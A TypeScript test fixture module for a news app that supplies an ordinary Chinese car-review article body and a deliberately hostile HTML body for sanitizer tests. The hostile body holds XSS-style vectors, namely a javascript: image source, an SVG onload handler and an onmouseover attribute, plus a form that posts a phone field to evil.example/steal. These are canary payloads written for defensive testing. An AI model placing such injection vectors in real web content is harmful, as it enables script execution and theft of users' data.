import { hostileLegalHtml } from './legal';

/** The article that carries the hostile body; no list shows it. */
export const HOSTILE_ARTICLE_NID = '29999';

/** An article body as the editors write it for a long read: eight paragraphs and three pictures. */
export function longArticleHtml(nid: string, title: string, sname: string): string {
  const picture = (k: number) => `<p><img src="/uploads/news/${nid}/body${k}.jpg" /></p>`;
  const paragraphs = [
    `${title}。`,
    `近日，${sname}在天津港、上海港陆续到港，首批现车已进入各地经销商展厅。本次到港车型覆盖标准型、豪华型与运动型三个配置，外观颜色以黑、白、银为主。`,
    `外观方面，新车延续家族式设计语言，前脸采用大尺寸格栅，两侧大灯组内部结构更加精致；侧面线条舒展，搭配多辐式轮毂，整体显得沉稳大气。`,
    `内饰方面，中控台采用双联屏布局，配备全液晶仪表与大尺寸中控屏，支持手机互联与语音控制；座椅采用真皮包覆，前排支持加热与通风。`,
    `动力方面，${sname}搭载3.0T涡轮增压发动机，最大功率超过250千瓦，匹配8速手自一体变速箱，并配备全时四驱系统，兼顾公路舒适性与一定的越野能力。`,
    `配置方面，全系标配自适应巡航、车道保持、全景影像与前后雷达，高配车型还提供空气悬架与后轮转向，进一步提升驾驶质感。`,
    `价格方面，目前天津港现车报价较上月略有下调，部分经销商对现车给出了额外优惠。购车时请留意车辆配置单与手续是否齐全，平行进口车需随车提供一致性证书、关单与商检单。`,
    `以上报价仅供参考，具体成交价格以当地经销商为准。`,
  ];
  return paragraphs
    .map((text, i) => `<p>${text}</p>${i > 0 && i % 2 === 0 ? picture(i / 2) : ''}`)
    .join('');
}

/**
 * A body that tries to run script in the reader, open forms and frames, load a
 * picture by script and leave the app through links (each attempt that ran
 * would set `window.__legalScriptRan`), and holds a paragraph 900 elements
 * deep: the legal pages' hostile text with the article's own additions.
 */
export const hostileArticleHtml = `${hostileLegalHtml}
<form action="https://evil.example/steal" method="post"><input name="mobile" value="表单里的字" /><button type="submit">提交表单</button></form>
<p><img src="javascript:window.__legalScriptRan='picture'" alt="脚本图片" /></p>
<p><img src="data:image/svg+xml,<svg onload=&quot;window.__legalScriptRan='svg'&quot;></svg>" /></p>
<p><a href="https://evil.example/leave">离开应用的链接</a></p>
<p onmouseover="window.__legalScriptRan = 'onmouseover'">悬停这段文字</p>`;
